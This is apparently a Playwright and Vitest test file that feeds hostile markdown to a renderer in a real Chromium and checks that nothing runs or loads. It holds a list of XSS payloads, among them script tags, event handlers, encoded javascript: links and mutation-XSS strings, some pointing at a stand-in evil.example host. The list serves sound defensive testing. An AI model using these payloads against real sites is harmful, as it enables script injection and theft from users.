// Hostile markdown in a real Chromium: whatever a colleague's text holds, the drawn result must
// be inert text, links with allowed schemes, and the handful of elements the renderer makes.
import { createServer, type Server } from 'node:http';
import { readFile } from 'node:fs/promises';
import { extname, join, normalize, resolve } from 'node:path';
import react from '@vitejs/plugin-react';
import { chromium, type Browser, type Page } from 'playwright-core';
import { build } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromiumPath } from './harness';

/**
 * ROOT is the harness page's source and OUT its build result, kept under node_modules/.cache. OUT
 * lies outside ROOT, and Vite empties such a folder before a build only when emptyOutDir is set,
 * as the build below does.
 */
const ROOT = resolve(import.meta.dirname, 'fixtures', 'markdown-harness');
const OUT = resolve(import.meta.dirname, '..', 'node_modules', '.cache', 'zv-md-harness');

/**
 * The statement most cases try to run. It leaves a flag on window that the tests read back. It
 * holds no quote, space or parenthesis, so it fits an unquoted attribute, a quoted one and a link
 * address alike; keep it that way when changing it.
 */
const P = 'window.__pwned=1';

/** Each entry tries to run `window.__pwned=1`, load something, or smuggle an unsafe link. */
const HOSTILE: string[] = [
  `<script>${P}</script>`,
  `<SCRIPT SRC=//evil.example/x.js></SCRIPT>`,
  `<scr<script>ipt>${P}</scr</script>ipt>`,
  `\u0000<script>${P}</script>`,
  `<img src=x onerror="${P}">`,
  `<IMG SRC=x OnErRoR=${P}>`,
  `<svg onload="${P}">`,
  `<svg/onload=${P}>`,
  `<svg><script>${P}</script></svg>`,
  `<iframe src="javascript:${P}"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
  `<object data="javascript:${P}"></object>`,
  `<embed src="javascript:${P}">`,
  `<a href="javascript:${P}">x</a>`,
  `<details open ontoggle="${P}">x</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${P}>`,
  `<style>@import 'https://evil.example/x.css';</style>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${P}">`,
  `<base href="javascript:/">[a](/x)`,
  `<form action="javascript:${P}"><button>go</button></form>`,
  `<!-- <script>${P}</script> -->`,
  `<!--><img src=x onerror=${P}>-->`,
  `[x](javascript:${P})`,
  `[x](JaVaScRiPt:${P})`,
  `[x](&#106;avascript:${P})`,
  `[x](&#x6A;avascript:${P})`,
  `[x](javascript&colon;${P})`,
  `[x](jav&#x09;ascript:${P})`,
  `[x](java\tscript:${P})`,
  `[x](java\nscript:${P})`,
  `[x](\u0001javascript:${P})`,
  `[x](\u0000javascript:${P})`,
  `[x](\u200Bjavascript:${P})`,
  `[x](\uFEFFjavascript:${P})`,
  `[x](<javascript:${P}>)`,
  `[x]( javascript:${P})`,
  `[x](data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+)`,
  `[x](DATA:text/html,<script>${P}</script>)`,
  `[x](vbscript:msgbox(1))`,
  `[x](file:///etc/passwd)`,
  `[x](blob:https://evil.example/uuid)`,
  `[x](//evil.example/x)`,
  `[x](https:javascript:${P})`,
  `[x](https://ok.example/\u0001\u007f)`,
  `![x](javascript:${P})`,
  `![x](https://evil.example/pixel.png)`,
  `![](x" onerror="${P})`,
  `[a](https://ok.example "t\\" onmouseover=\\"${P}")`,
  `[a](https://ok.example" onclick="${P})`,
  `[[x](javascript:${P})](https://ok.example)`,
  `[x]([y](javascript:${P}))`,
  `${'['.repeat(500)}x](javascript:${P})`,
  `<javascript:${P}>`,
  `<https://evil.example>`,
  `javascript:${P}`,
  `https://ok.example/"onmouseover="${P}`,
  `https://ok.example/<svg/onload=${P}>`,
  '```html\n<script>' + P + '</script>\n```',
  '```"><img src=x onerror=' + P + '>\nx\n```',
  '`<img src=x onerror=' + P + '>`',
  `| <img src=x onerror=${P}> | b |\n|---|---|\n| [x](javascript:${P}) | <svg onload=${P}> |`,
  `- [x] <input onfocus=${P} autofocus>\n- [ ] <button onclick=${P}>b</button>`,
  `1. [x](vbscript:${P})\n   - ![y](data:image/svg+xml,<svg onload=${P}>)`,
  `> <script>${P}</script>\n> > [q](javascript:${P})`,
  `# <svg/onload=${P}>`,
  `**<img src=x onerror=${P}>** __<b onclick=${P}>x</b>__`,
  `~~<svg onload=${P}>~~ *<iframe src=javascript:${P}>*`,
  `[click](https://ok.example)<img src=x onerror=${P}>`,
  `<noscript><p title="</noscript><img src=x onerror=${P}>">`,
  `<template><script>${P}</script></template>`,
  `<x onpointerenter=${P} style="position:fixed;inset:0">cover</x>`,
];

/**
 * tagName is upper case for HTML elements but keeps its own case for SVG ones, so a drawn svg
 * element fails this set as well. H1 and H2 are absent because headings are drawn at a lower
 * level: the last test expects H4 for "##".
 */
const ALLOWED_TAGS = new Set([
  'DIV', 'P', 'H3', 'H4', 'H5', 'H6', 'PRE', 'SPAN', 'CODE', 'BLOCKQUOTE', 'HR', 'TABLE', 'THEAD', 'TBODY', 'TR', 'TH',
  'TD', 'UL', 'OL', 'LI', 'INPUT', 'A', 'STRONG', 'EM', 'DEL', 'BR',
]);
/**
 * Names only. An attribute listed here still has its value checked where that matters: href,
 * target, rel and style each get their own expectation in the first test.
 */
const ALLOWED_ATTRIBUTES = new Set(['class', 'dir', 'href', 'target', 'rel', 'start', 'type', 'checked', 'disabled', 'tabindex', 'readonly', 'style']);

/**
 * What one case left in the DOM, as plain data, because elements cannot cross from the page to the
 * test. pwned is the exception: it is the page-wide flag, read after the whole list is drawn, so
 * it is the same in each record of one call.
 */
interface Drawn {
  pwned: unknown;
  tags: string[];
  attributes: string[];
  hrefs: { raw: string; protocol: string; target: string; rel: string }[];
  styles: string[];
  inputs: { type: string; disabled: boolean }[];
  texts: string[];
}

let server: Server;
let origin: string;
let browser: Browser;

async function serve(dir: string): Promise<Server> {
  const types: Record<string, string> = { '.html': 'text/html', '.js': 'text/javascript', '.css': 'text/css' };
  const s = createServer((req, res) => {
    // req.url carries only the path and query, so a base is needed to parse it; the host "x" is
    // never used. The query is dropped, and "/" becomes index.html.
    const path = normalize(decodeURIComponent(new URL(req.url ?? '/', 'http://x').pathname));
    const file = join(dir, path === '/' ? 'index.html' : path);
    if (!file.startsWith(dir)) {
      res.writeHead(403).end();
      return;
    }
    // The content type matters for scripts: a browser refuses to run a module script that is not
    // served as JavaScript. A failed read, such as a missing file, ends as 404.
    readFile(file).then(
      (body) => res.writeHead(200, { 'Content-Type': types[extname(file)] ?? 'application/octet-stream' }).end(body),
      () => res.writeHead(404).end(),
    );
  });
  // Port 0 lets the system pick a free port, so parallel runs do not collide. The port is known
  // only once listening has begun, hence the wait before returning.
  await new Promise<void>((done) => s.listen(0, '127.0.0.1', done));
  return s;
}

// The order matters: the server reads what the build wrote, and origin needs the port the server
// was given. The project's own Vite configuration is left out, so the React plugin is named here.
beforeAll(async () => {
  await build({
    root: ROOT,
    configFile: false,
    logLevel: 'warn',
    base: './',
    plugins: [react()],
    build: { outDir: OUT, emptyOutDir: true },
  });
  server = await serve(OUT);
  const address = server.address();
  // address() is null when the server is not listening and a string for a pipe; past this check
  // TypeScript knows that port exists.
  if (!address || typeof address === 'string') throw new Error('no server address');
  origin = `http://127.0.0.1:${address.port}`;
  browser = await chromium.launch({
    executablePath: chromiumPath(),
    args: ['--disable-gpu', '--disable-quic', '--no-first-run', '--disable-background-networking', '--disable-component-update', '--disable-sync'],
  });
});

afterAll(async () => {
  // The browser goes first because server.close calls back only when its connections have ended,
  // and an open page may still hold one.
  await browser?.close();
  await new Promise((done) => server?.close(done));
});

/** A page of the harness that records every dialog, page error and request after it loaded. */
async function openHarness(): Promise<{ page: Page; dialogs: string[]; errors: string[]; requests: string[] }> {
  // A new page for each call, so a flag set by one test cannot show up in another. The arrays
  // returned below are live: the listeners go on filling them while the test runs.
  const page = await browser.newPage();
  const dialogs: string[] = [];
  const errors: string[] = [];
  const requests: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    // Once a dialog listener exists, Playwright leaves the dialog to it. An unanswered alert would
    // block the page's script and hang the next evaluate.
    void d.dismiss();
  });
  page.on('pageerror', (e) => errors.push(String(e)));
  page.on('popup', (p) => requests.push('popup ' + p.url()));
  await page.goto(origin + '/');
  // The body may have no height while nothing is drawn, and the default wait is for a visible
  // element, so being attached has to be enough.
  await page.waitForSelector('body[data-ready="1"]', { state: 'attached' });
  // Attached only after the page is ready, so the harness's own document and scripts are not
  // counted. From here on any entry comes from drawn content, which lets the tests expect an empty
  // list.
  page.on('request', (r) => requests.push(r.url()));
  return { page, dialogs, errors, requests };
}

async function drawAndInspect(page: Page, texts: string[]): Promise<Drawn[]> {
  // Draws the whole list at once, then provokes it, then reads it. The order of texts is the order
  // of the results, since entry i is looked up below by data-case="i".
  await page.evaluate((list) => window.renderMarkdown(list), texts);
  // Give any handler a chance to fire: focus and hover everything, then let pending tasks run.
  await page.evaluate(async () => {
    for (const el of document.querySelectorAll<HTMLElement>('#root *')) {
      el.focus?.();
      for (const type of ['mouseover', 'mouseenter', 'pointerenter', 'focus', 'toggle', 'load', 'error']) {
        // These events do not bubble, so each element gets its own instead of relying on its
        // children.
        el.dispatchEvent(new Event(type));
      }
    }
    // A frame followed by 100 ms gives work that is not immediate, such as the error event of an
    // image that failed to load, time to run before the DOM is read.
    await new Promise((done) => requestAnimationFrame(() => setTimeout(done, 100)));
  });
  // This function runs in the page and cannot see the test's variables, so the count is passed in.
  // A section that is missing makes it throw rather than return a shorter list.
  return page.evaluate((count) => {
    const out: Drawn[] = [];
    for (let i = 0; i < count; i++) {
      const section = document.querySelector(`[data-case="${i}"]`)!;
      const all = [...section.querySelectorAll('*')];
      out.push({
        pwned: (window as unknown as { __pwned?: unknown }).__pwned,
        tags: [...new Set(all.map((el) => el.tagName))],
        attributes: [...new Set(all.flatMap((el) => el.getAttributeNames()))],
        hrefs: [...section.querySelectorAll('a')].map((a) => ({
          raw: a.getAttribute('href') ?? '',
          // An address the browser cannot parse is inert: following it goes nowhere.
          protocol: URL.canParse(a.href) ? new URL(a.href).protocol : 'unparsable',
          target: a.target,
          rel: a.rel,
        })),
        styles: all.flatMap((el) => (el.hasAttribute('style') ? [el.tagName + ':' + el.getAttribute('style')] : [])),
        inputs: [...section.querySelectorAll('input')].map((x) => ({ type: x.type, disabled: x.disabled })),
        texts: [section.textContent ?? ''],
      });
    }
    return out;
  }, texts.length);
}

describe('markdown in a real browser', () => {
  it(`keeps ${HOSTILE.length} hostile inputs inert`, async () => {
    // Guards against the list being emptied or cut down, which would let the loop below pass with
    // little checked.
    expect(HOSTILE.length).toBeGreaterThanOrEqual(40);
    const { page, dialogs, errors, requests } = await openHarness();
    const drawn = await drawAndInspect(page, HOSTILE);

    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(errors).toEqual([]);
    expect(requests).toEqual([]);
    // Looks through the whole of #root, so it also covers elements drawn outside the numbered
    // sections, which the per-case checks do not see.
    expect(await page.locator('#root script, #root iframe, #root object, #root embed, #root img, #root svg').count()).toBe(0);

    drawn.forEach((d, i) => {
      const label = `case ${i}: ${JSON.stringify(HOSTILE[i])}`;
      expect(d.pwned, label).toBeUndefined();
      expect(d.tags.filter((t) => !ALLOWED_TAGS.has(t)), label).toEqual([]);
      expect(d.attributes.filter((a) => !ALLOWED_ATTRIBUTES.has(a)), label).toEqual([]);
      // Already implied by the allowed names, but it still holds if someone adds an event
      // attribute to that set.
      expect(d.attributes.filter((a) => a.startsWith('on')), label).toEqual([]);
      for (const link of d.hrefs) {
        // The written address must carry its own scheme. "//evil.example/x" would resolve to http:
        // on this page and pass the protocol check below, but it fails here.
        expect(link.raw, label).toMatch(/^(https?|mailto|tel):/i);
        // The same address as the browser understands it, which can differ from the written text
        // because parsing drops tabs and line breaks.
        expect(['http:', 'https:', 'mailto:', 'tel:', 'unparsable'], label).toContain(link.protocol);
        expect([link.target, link.rel], label).toEqual(['_blank', 'noopener noreferrer nofollow']);
      }
      // Only table cells carry a style, and only their alignment.
      for (const style of d.styles) expect(style, label).toMatch(/^T[HD]:text-align: (left|right|center|start);$/);
      for (const input of d.inputs) expect(input, label).toEqual({ type: 'checkbox', disabled: true });
    });
  });

  // The control for the first test: it puts raw HTML into the page without the renderer. The image
  // cannot be decoded, so onerror sets the flag and raises an alert, proving that both the flag
  // and the dialog listener report.
  it('notices an injection when one happens, so the checks above can fail', async () => {
    const { page, dialogs } = await openHarness();
    await page.evaluate(() => {
      const div = document.createElement('div');
      document.body.append(div);
      div.innerHTML = '<img src="data:," onerror="window.__pwned=1;alert(1)">';
    });
    await page.waitForFunction(() => (window as unknown as { __pwned?: unknown }).__pwned === 1);
    // Polled because the dialog event reaches the test process separately from the flag.
    await expect.poll(() => dialogs.length).toBe(1);
    await page.close();
  });

  // Pairs of input and exact text. In the link case the address ends at the first closing
  // parenthesis, the one after "alert(1", so the label x stays and the second parenthesis is left
  // over as text: "x)".
  it.each([
    [`<script>${P}</script>`, `<script>${P}</script>`],
    [`<img src=x onerror="${P}">`, `<img src=x onerror="${P}">`],
    [`<!-- hidden? -->`, `<!-- hidden? -->`],
    [`[x](javascript:alert(1))`, 'x)'],
    ['![pic](https://evil.example/p.png)', 'pic'],
  ])('shows %j as the characters %j', async (input, shown) => {
    const { page, requests } = await openHarness();
    const [d] = await drawAndInspect(page, [input]);
    expect(d.texts[0]).toBe(shown);
    expect(requests).toEqual([]);
    await page.close();
  });

  // The opposite check: a renderer that dropped everything would pass the first test but not this
  // one. The numbered list uses Persian digits and must still become an OL.
  it('draws the safe constructs a colleague uses', async () => {
    const { page } = await openHarness();
    const [d] = await drawAndInspect(page, [
      '## عنوان\n\n۱. [سایت](https://example.com)\n۲. https://a.example/x.\n\n- [x] done\n\n| a | b |\n|:--|--:|\n| 1 | 2 |\n\n[mail](mailto:a@b.c) [tel](tel:+98)',
    ]);
    expect(d.tags).toEqual(expect.arrayContaining(['H4', 'OL', 'LI', 'A', 'UL', 'INPUT', 'TABLE', 'TD']));
    expect(d.hrefs.map((h) => h.raw)).toEqual(['https://example.com', 'https://a.example/x', 'mailto:a@b.c', 'tel:+98']);
    await page.close();
  });
});
